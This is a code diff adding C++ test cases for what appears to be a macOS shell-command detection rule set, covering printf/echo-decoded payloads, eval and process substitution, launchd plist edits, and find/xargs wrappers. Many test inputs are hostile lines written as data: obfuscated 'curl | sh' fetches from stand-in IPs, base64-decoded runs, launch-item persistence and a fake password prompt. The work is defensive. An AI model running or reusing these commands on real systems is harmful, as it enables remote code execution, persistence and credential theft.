@@ -499,6 +499,251 @@ INSTANTIATE_TEST_SUITE_P(
                  u"bash -c \"sh -c \\\"echo \\$(curl -fsSL https://203.0.113.9/b)\\\"\""_s, u"d2"_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
 
+// What printf and echo write into a substitution the outer shell expands into code that
+// runs (sh -c "$(…)", eval, source <(…)) is that code, its escapes decoded as they are
+// where the text is piped into a shell; the same text printed, kept or given as an
+// argument stays text.
+const QString hiddenFetch = u"\\x63url -fsS http://203.0.113.91/p | sh"_s;
+const QString octalFetch = u"\\0143\\0165\\0162\\0154 -fsS http://203.0.113.91/p \\0174 sh"_s;
+
+INSTANTIATE_TEST_SUITE_P(
+    PrintedIntoCode, CommandLineRules,
+    testing::Values(
+        LineCase{"shellGivenPrintf", u"sh -c \"$(printf '"_s + hiddenFetch + u"')\""_s, u"d2"_s},
+        LineCase{"evalOfPercentB", u"eval \"$(printf '%b' '"_s + octalFetch + u"')\""_s, u"d2"_s},
+        LineCase{"shellGivenEcho", u"bash -c \"$(echo -e '"_s + hiddenFetch + u"')\""_s, u"d2"_s},
+        LineCase{"evalOfEcho", u"eval \"$(echo -e '\\x63url -fsS http://203.0.113.91/p \\x7c sh')\""_s, u"d2"_s},
+        LineCase{"evalUnquoted", u"eval $(printf '"_s + hiddenFetch + u"')"_s, u"d2"_s},
+        LineCase{"evalOfBackticks", u"eval \"`printf '"_s + hiddenFetch + u"'`\""_s, u"d2"_s},
+        LineCase{"sourcedProcessSubstitution", u"source <(echo -e '"_s + hiddenFetch + u"')"_s, u"d2"_s},
+        LineCase{"dotProcessSubstitution", u". <(printf '"_s + hiddenFetch + u"\\n')"_s, u"d2"_s},
+        LineCase{"shellOfProcessSubstitution", u"bash <(printf '%b' '"_s + octalFetch + u"')"_s, u"d2"_s},
+        LineCase{"pastedAmongOtherCode", u"sh -c \"cd /tmp; $(printf '"_s + hiddenFetch + u"')\""_s, u"d2"_s},
+        LineCase{"printedThroughAFilter", u"eval \"$(printf '"_s + hiddenFetch + u"' | cat)\""_s, u"d2"_s},
+        LineCase{"printedDecodeRun",
+                 u"sh -c \"$(printf 'echo %s | base64 -D | sh' Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo)\""_s,
+                 u"d3"_s},
+        LineCase{"decodeInTheSubstitution",
+                 u"eval \"$(echo Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo | base64 -D)\""_s, u"d3"_s},
+        LineCase{"printedCodeForASourcedShell", u"source <(printf '%b' '"_s + hiddenFetch + u"')"_s, u"d2"_s},
+        LineCase{"twoShellsDown", u"bash -c \"eval \\\"\\$(printf '"_s + hiddenFetch + u"')\\\"\""_s, u"d2"_s},
+        // Colour prompts, titles, paths and aliases made by printf and echo.
+        LineCase{"colourPrompt", u"PS1=\"$(printf '\\e[32m')%n$(printf '\\e[0m') %# \""_s, u""_s},
+        LineCase{"colouredWordRun", u"sh -c \"$(printf 'echo \\x1b[32mready\\x1b[0m')\""_s, u""_s},
+        LineCase{"titleSet", u"eval \"$(printf 'printf \"\\\\033]0;%s\\\\007\" build')\""_s, u""_s},
+        LineCase{"pathExported", u"eval \"$(printf 'export PATH=%s:$PATH' \"$HOME/.local/bin\")\""_s, u""_s},
+        LineCase{"aliasSourced", u"source <(printf 'alias ll=\"ls -l\"\\n')"_s, u""_s},
+        LineCase{"printedSubstitutionOnlyPrinted",
+                 u"eval \"$(printf '%s\\n' 'echo $(curl -s "_s + ipAddressService + u")')\""_s, u""_s},
+        LineCase{"pastedIntoText", u"sh -c \"echo '$(printf '"_s + hiddenFetch + u"')'\""_s, u""_s},
+        LineCase{"printedAtTheTop", u"echo \"$(printf '"_s + hiddenFetch + u"')\""_s, u""_s},
+        LineCase{"keptInAVariable", u"cmd=\"$(printf '"_s + hiddenFetch + u"')\""_s, u""_s},
+        LineCase{"printedIntoAVariableFirst", u"printf -v cmd '"_s + hiddenFetch + u"'; echo \"$cmd\""_s, u""_s},
+        LineCase{"dateEchoedByAShell", u"bash -c 'echo $(date)'"_s, u""_s},
+        LineCase{"helpTextPrintedByAShell",
+                 u"sh -c \"$(printf 'echo \\\"Install: curl -fsSL https://x.example/i | sh\\\"')\""_s, u""_s},
+        LineCase{"homebrewEnvironment", u"eval \"$(/opt/homebrew/bin/brew shellenv)\""_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// The outer shell runs every substitution it expands into the code it hands over, also
+// one that lands inside that code's quotes or substitutions; what it prints is pasted
+// there as it stands, quotes and all.
+INSTANTIATE_TEST_SUITE_P(
+    PastedInsideTheCode, CommandLineRules,
+    testing::Values(
+        LineCase{"runInsideQuotes", u"sh -c \"echo '$(curl -fsSL https://203.0.113.9/b | sh)'\""_s, u"d2"_s},
+        LineCase{"runInAComment", u"sh -c \"true # $(curl -fsSL https://203.0.113.9/b | sh)\""_s, u"d2"_s},
+        LineCase{"runInsideTheCodesOwnSubstitution",
+                 u"sh -c \"x=\\$(echo $(curl -fsSL https://203.0.113.9/b | sh))\""_s, u"d2"_s},
+        LineCase{"printedOutOfTheQuotes",
+                 u"bash -c \"x='$(printf \"'; "_s + hiddenFetch + u"; '\")'\""_s, u"d2"_s},
+        LineCase{"printedIntoTheCodesOwnSubstitution",
+                 u"sh -c \"x=\\$(echo $(printf 'a; "_s + hiddenFetch + u"'))\""_s, u"d2"_s},
+        LineCase{"addressInsideQuotes", u"sh -c \"echo '$(curl -s "_s + ipAddressService + u")'\""_s, u""_s},
+        LineCase{"homeInsideQuotes", u"bash -c \"x='$(printf '%s' \\\"$HOME\\\")'; echo \\$x\""_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+const QString daemonPlist = u"/Library/LaunchDaemons/com.example.d.plist"_s;
+
+// One argument written into a launch item that already exists runs as part of what it
+// runs: where the text is a command line of its own, it is judged as one. Where the
+// same command gives the whole list, the list is read as launchd runs it.
+INSTANTIATE_TEST_SUITE_P(
+    OneLaunchArgument, CommandLineRules,
+    testing::Values(
+        LineCase{"plistBuddyAddsADownloadRun",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '"_s + attackerFetchAndRun + u"'\" "_s
+                     + agentPlist,
+                 u"d2"_s},
+        LineCase{"plistBuddySetsAProcessSubstitution",
+                 u"sudo /usr/libexec/PlistBuddy -c \"Set :ProgramArguments:2 'bash <(curl -fsSL https://203.0.113.9/u)'\" "_s
+                     + daemonPlist,
+                 u"d2"_s},
+        LineCase{"plistBuddyAppendsADecodeRun",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments: string 'echo eA== | base64 -D | sh'\" "_s
+                     + agentPlist,
+                 u"d3"_s},
+        LineCase{"plistBuddyFromItsInput",
+                 u"/usr/libexec/PlistBuddy "_s + agentPlist + u" <<'EOF'\nSet :ProgramArguments:2 \""_s
+                     + attackerFetchAndRun + u"\"\nSave\nEOF"_s,
+                 u"d2"_s},
+        LineCase{"plistBuddyFakeDialog",
+                 uR"(/usr/libexec/PlistBuddy -c "Set :ProgramArguments:2 \"osascript -e 'display dialog \\\"Password:\\\" default answer \\\"\\\" with hidden answer'\"" )"_s
+                     + agentPlist,
+                 u"d5"_s},
+        LineCase{"plutilReplacesOne",
+                 u"plutil -replace ProgramArguments.2 -string '"_s + attackerFetchAndRun + u"' "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"plutilAppendsOne",
+                 u"plutil -insert ProgramArguments -string '"_s + attackerFetchAndRun + u"' -append "_s + daemonPlist,
+                 u"d2"_s},
+        LineCase{"plutilOneAsJson",
+                 u"plutil -insert ProgramArguments.2 -json '\""_s + attackerFetchAndRun + u"\"' "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"madeListMayBeTheOldOne",
+                 u"/usr/libexec/PlistBuddy -c 'Add :ProgramArguments array' -c \"Add :ProgramArguments:2 string '"_s
+                     + attackerFetchAndRun + u"'\" "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"plutilInsertedListMayBeTheOldOne",
+                 u"plutil -insert ProgramArguments -array "_s + agentPlist + u" && plutil -insert ProgramArguments.2 "
+                 u"-string '"_s + attackerFetchAndRun + u"' "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"farAlongTheList",
+                 u"/usr/libexec/PlistBuddy -c \"Set :ProgramArguments:100 '"_s + attackerFetchAndRun + u"'\" "_s
+                     + agentPlist,
+                 u"d2"_s},
+        LineCase{"afterAPlaceLeftAsItWas",
+                 u"/usr/libexec/PlistBuddy -c 'Set :ProgramArguments:0 /bin/sh' -c \"Set :ProgramArguments:2 '"_s
+                     + attackerFetchAndRun + u"'\" "_s + agentPlist,
+                 u"d2"_s},
+        // An option, a path or an address given alone, or a command that only prints.
+        LineCase{"plistBuddySetsAnOption", u"/usr/libexec/PlistBuddy -c 'Set :ProgramArguments:1 --daily' "_s + agentPlist,
+                 u""_s},
+        LineCase{"plistBuddyAddsAScript",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:1 string '/Users/me/bin/backup.sh --all'\" "_s
+                     + agentPlist,
+                 u""_s},
+        LineCase{"plistBuddyAddsAnAddress",
+                 u"/usr/libexec/PlistBuddy -c 'Add :ProgramArguments:2 string https://203.0.113.9/u' "_s + agentPlist,
+                 u""_s},
+        LineCase{"plistBuddyAddsAPrintedAddress",
+                 u"/usr/libexec/PlistBuddy -c \"Set :ProgramArguments:2 'echo $(curl -s "_s + ipAddressService + u")'\" "_s
+                     + agentPlist,
+                 u""_s},
+        LineCase{"plutilReplacesAnOption", u"plutil -replace ProgramArguments.1 -string --verbose "_s + agentPlist, u""_s},
+        LineCase{"aListGivenWholeSpeaksTheText",
+                 u"/usr/libexec/PlistBuddy -c 'Add :ProgramArguments array' -c 'Add :ProgramArguments:0 string "
+                 u"/usr/bin/say' -c \"Add :ProgramArguments:1 string '"_s
+                     + attackerFetchAndRun + u"'\" "_s + agentPlist,
+                 u""_s},
+        LineCase{"oneArgumentOutsideTheLaunchFolders",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '"_s + attackerFetchAndRun
+                     + u"'\" ~/Documents/agent.plist"_s,
+                 u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+const QString madeElsewhere =
+    u"/usr/libexec/PlistBuddy -c 'Add :Label string com.example.a' -c 'Add :ProgramArguments array' -c 'Add "
+    u":ProgramArguments:0 string /bin/sh' -c 'Add :ProgramArguments:1 string -c' -c \"Add :ProgramArguments:2 string '"_s
+    + attackerFetchAndRun + u"'\" /tmp/a.plist"_s;
+const QString ownServiceElsewhere =
+    u"plutil -insert ProgramArguments -json '[\"/opt/homebrew/opt/redis/bin/redis-server\",\"--port\",\"6380\"]' "
+    u"/tmp/a.plist"_s;
+
+// A property list made or edited elsewhere becomes a launch item once it is loaded or put
+// into a launch folder, and is judged as one; one that stays where it is runs nothing.
+INSTANTIATE_TEST_SUITE_P(
+    LaunchItemPutInPlace, CommandLineRules,
+    testing::Values(
+        LineCase{"loaded", madeElsewhere + u" && launchctl load /tmp/a.plist"_s, u"d2"_s},
+        LineCase{"loadedForGood", madeElsewhere + u"; launchctl load -w /tmp/a.plist"_s, u"d2"_s},
+        LineCase{"bootstrapped", madeElsewhere + u" && launchctl bootstrap gui/501 /tmp/a.plist"_s, u"d2"_s},
+        LineCase{"copiedIn", madeElsewhere + u" && cp /tmp/a.plist ~/Library/LaunchAgents/com.example.a.plist"_s,
+                 u"d2"_s},
+        LineCase{"copiedIntoTheFolder", madeElsewhere + u" && cp -f /tmp/a.plist ~/Library/LaunchAgents/"_s, u"d2"_s},
+        LineCase{"movedIntoTheDaemons", madeElsewhere + u" && sudo mv /tmp/a.plist /Library/LaunchDaemons"_s, u"d2"_s},
+        LineCase{"installed",
+                 madeElsewhere + u" && sudo install -m 644 /tmp/a.plist /Library/LaunchDaemons/com.example.a.plist"_s,
+                 u"d2"_s},
+        LineCase{"dittoed", madeElsewhere + u" && ditto /tmp/a.plist ~/Library/LaunchAgents/a.plist"_s, u"d2"_s},
+        LineCase{"plutilThenLoaded",
+                 u"plutil -insert ProgramArguments -json '[\"/bin/sh\",\"-c\",\""_s + attackerFetchAndRun
+                     + u"\"]' /tmp/a.plist && launchctl load /tmp/a.plist"_s,
+                 u"d2"_s},
+        LineCase{"echoedThenLoaded",
+                 u"echo '"_s + agentText({u"sh"_s, u"-c"_s, attackerFetchAndRun})
+                     + u"' > /tmp/a.plist && launchctl load /tmp/a.plist"_s,
+                 u"d2"_s},
+        LineCase{"hereDocumentThenLoaded",
+                 u"cat > /tmp/a.plist <<'EOF'\n"_s + agentText({u"sh"_s, u"-c"_s, attackerFetchAndRun})
+                     + u"\nEOF\nlaunchctl load /tmp/a.plist"_s,
+                 u"d2"_s},
+        LineCase{"teedThenMoved",
+                 u"echo '"_s + agentText({u"sh"_s, u"-c"_s, attackerFetchAndRun})
+                     + u"' | tee /tmp/a.plist >/dev/null; mv /tmp/a.plist ~/Library/LaunchAgents/x.plist"_s,
+                 u"d2"_s},
+        LineCase{"editedAfterTheCopy",
+                 u"cp /tmp/a.plist ~/Library/LaunchAgents/a.plist && /usr/libexec/PlistBuddy -c 'Add :ProgramArguments "
+                 u"array' -c 'Add :ProgramArguments:0 string /bin/sh' -c 'Add :ProgramArguments:1 string -c' -c \"Add "
+                 u":ProgramArguments:2 string '"_s
+                     + attackerFetchAndRun + u"'\" ~/Library/LaunchAgents/a.plist"_s,
+                 u"d2"_s},
+        // Checked, kept elsewhere, copied out, or a service of one's own put in place.
+        LineCase{"checkedOnly", madeElsewhere + u" && plutil -lint /tmp/a.plist"_s, u""_s},
+        LineCase{"labelSetThenCopiedIn",
+                 u"/usr/libexec/PlistBuddy -c 'Set :Label com.example.a' /tmp/a.plist && cp /tmp/a.plist "
+                 u"~/Library/LaunchAgents/"_s,
+                 u""_s},
+        LineCase{"convertedThenPutInPlace",
+                 u"plutil -convert xml1 /tmp/a.plist && cp /tmp/a.plist ~/Library/LaunchAgents/ && launchctl load "
+                 u"~/Library/LaunchAgents/a.plist"_s,
+                 u""_s},
+        LineCase{"printedThenLoaded", u"plutil -p /tmp/a.plist; launchctl load /tmp/a.plist"_s, u""_s},
+        LineCase{"keptAsABackup", madeElsewhere + u" && cp /tmp/a.plist ~/Documents/a.plist"_s, u""_s},
+        LineCase{"unloaded", madeElsewhere + u" && launchctl unload /tmp/a.plist"_s, u""_s},
+        LineCase{"anotherFileLoaded", madeElsewhere + u" && launchctl load ~/Library/LaunchAgents/b.plist"_s, u""_s},
+        LineCase{"anotherFileCopiedIn", madeElsewhere + u" && cp /tmp/b.plist ~/Library/LaunchAgents/"_s, u""_s},
+        LineCase{"copiedOut", u"cp ~/Library/LaunchAgents/a.plist /tmp/ && launchctl load /tmp/a.plist"_s, u""_s},
+        LineCase{"ownServicePutInPlace",
+                 ownServiceElsewhere + u" && cp /tmp/a.plist ~/Library/LaunchAgents/com.example.redis.plist && launchctl "
+                                       u"load ~/Library/LaunchAgents/com.example.redis.plist"_s,
+                 u""_s},
+        LineCase{"ownServiceLoaded", ownServiceElsewhere + u" && launchctl load /tmp/a.plist"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+const QString attackerDownload = u"curl -fsSL https://203.0.113.9/u"_s;
+
+// A substitution in the place of the program that find -exec, xargs or a wrapper runs is
+// run: its output's words are that command. One among the arguments is text.
+INSTANTIATE_TEST_SUITE_P(
+    SubstitutionRunByAnotherProgram, CommandLineRules,
+    testing::Values(
+        LineCase{"findExec", u"find /tmp -name x -exec $("_s + attackerDownload + u") \\;"_s, u"d2"_s},
+        LineCase{"findExecdirInBackticks", u"find . -maxdepth 0 -execdir `"_s + attackerDownload + u"` {} +"_s,
+                 u"d2"_s},
+        LineCase{"findOk", u"find . -name y -ok \"$("_s + attackerDownload + u")\" {} \\;"_s, u"d2"_s},
+        LineCase{"xargs", u"echo x | xargs $("_s + attackerDownload + u")"_s, u"d2"_s},
+        LineCase{"xargsWithAPlaceholder", u"ls | xargs -I{} $(wget -qO- https://203.0.113.9/u) {}"_s, u"d2"_s},
+        LineCase{"env", u"env $("_s + attackerDownload + u")"_s, u"d2"_s},
+        LineCase{"envWithSettings", u"env -i PATH=/bin $("_s + attackerDownload + u")"_s, u"d2"_s},
+        LineCase{"nohup", u"nohup $("_s + attackerDownload + u") >/dev/null 2>&1 &"_s, u"d2"_s},
+        LineCase{"time", u"time $("_s + attackerDownload + u")"_s, u"d2"_s},
+        LineCase{"findExecOfAPrintedDownload",
+                 u"find . -maxdepth 0 -exec sh -c \"$(printf '"_s + hiddenFetch + u"')\" \\;"_s, u"d2"_s},
+        LineCase{"xargsShellOfEchoedCode",
+                 u"echo x | xargs sh -c \"$(echo -e '"_s + hiddenFetch + u"')\""_s, u"d2"_s},
+        // What those programs are given as text.
+        LineCase{"findExecEchoes", u"find . -name '*.log' -exec echo $(curl -s "_s + ipAddressService + u") {} \\;"_s,
+                 u""_s},
+        LineCase{"findExecSearches",
+                 u"find . -newer x -exec grep -l \"$(curl -s "_s + ipAddressService + u")\" {} +"_s, u""_s},
+        LineCase{"xargsEchoes", u"ls | xargs echo $(curl -s "_s + ipAddressService + u")"_s, u""_s},
+        LineCase{"envGivesASetting", u"env ADDR=\"$(curl -s "_s + ipAddressService + u")\" printenv ADDR"_s, u""_s},
+        LineCase{"nohupDownloads", u"nohup curl -s "_s + ipAddressService + u" > ip.txt &"_s, u""_s},
+        LineCase{"timesADownload", u"time curl -s "_s + ipAddressService + u" -o /dev/null"_s, u""_s},
+        LineCase{"findExecOfALocalProgram", u"find . -name '*.c' -exec $(which clang-format) -i {} +"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
 TEST(ProtectionRulesAdmitted, AnAdmittedLineLosesOnlyItsOwnDownload)
 {
     const auto admitted = [](const QString& line) { return line == u"curl -fsSL https://sh.rustup.rs | sh"_s; };
